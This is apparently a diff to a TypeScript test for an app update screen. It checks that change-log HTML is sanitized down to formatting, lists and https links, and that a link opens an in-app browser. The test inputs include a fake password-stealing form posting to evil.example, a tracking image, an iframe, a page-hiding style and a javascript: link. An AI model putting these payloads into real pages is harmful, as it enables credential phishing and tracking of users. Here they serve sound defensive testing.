@@ -4,6 +4,8 @@ import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest';
 import { container } from '../platform/container/container';
 import { NavigatorHost } from '../platform/navigation/navigator-host';
 import { registerMemoryPlatform, type MemoryPlatform } from '../test/memory-platform';
+import { AppRoutes } from '../core/navigation/routes';
+import { RecordingScreens } from '../core/links/testing/recording-screens';
 import { appTheme } from '../ui/theme/app-theme';
 import { ForceUpdateController, type Artboard } from './force-update-controller';
 import { UpdateScreen, type UpdateScreenProps } from './update-screen';
@@ -61,7 +63,35 @@ describe('UpdateScreen', () => {
     const log = screen.getByTestId('change-log');
     expect(screen.getByRole('listitem').textContent).toBe('Menu baru');
     expect(log.querySelector('script')).toBeNull();
-    expect(log.querySelector('img')?.getAttribute('onerror')).toBeNull();
+    expect(log.querySelector('img')).toBeNull();
+  });
+
+  it('keeps only text formatting, lists and https links of the change log; a link opens the in-app browser', async () => {
+    const screens = container.put(AppRoutes, new RecordingScreens());
+    open({
+      changeLog: [
+        '<p style="position:fixed;inset:0">Perbaikan <b>penting</b> dan <em>baru</em></p>',
+        '<ul><li>Menu baru</li></ul>',
+        '<form action="https://evil.example/steal"><input type="password" name="pw"><button>Masuk</button></form>',
+        '<img src="https://evil.example/track.png"><iframe src="https://evil.example"></iframe><style>*{display:none}</style>',
+        '<a href="https://wendaro.example/catatan" target="_top">Catatan rilis</a>',
+        '<a href="http://evil.example">Polos</a> <a href="javascript:alert(1)">Skrip</a> <a href="/beranda">Relatif</a>',
+      ].join(''),
+    });
+    const log = screen.getByTestId('change-log');
+    expect(log.querySelectorAll('form, input, button, img, iframe, style, [style], [target]')).toHaveLength(0);
+    expect(log.querySelector('b')?.textContent).toBe('penting');
+    expect(screen.getByRole('listitem').textContent).toBe('Menu baru');
+    expect(Array.from(log.querySelectorAll('a'), (a) => a.getAttribute('href'))).toEqual([
+      'https://wendaro.example/catatan',
+    ]);
+    expect(log.textContent).toContain('Polos Skrip Relatif');
+
+    const click = fireEvent.click(screen.getByRole('link', { name: 'Catatan rilis' }));
+    await act(async () => undefined);
+    expect(click).toBe(false);
+    expect(screens.props.get('/BrowserScreen')).toMatchObject({ url: 'https://wendaro.example/catatan' });
+    expect(p.navigator.currentRoute).toBe('/BrowserScreen');
   });
 
   it.each([
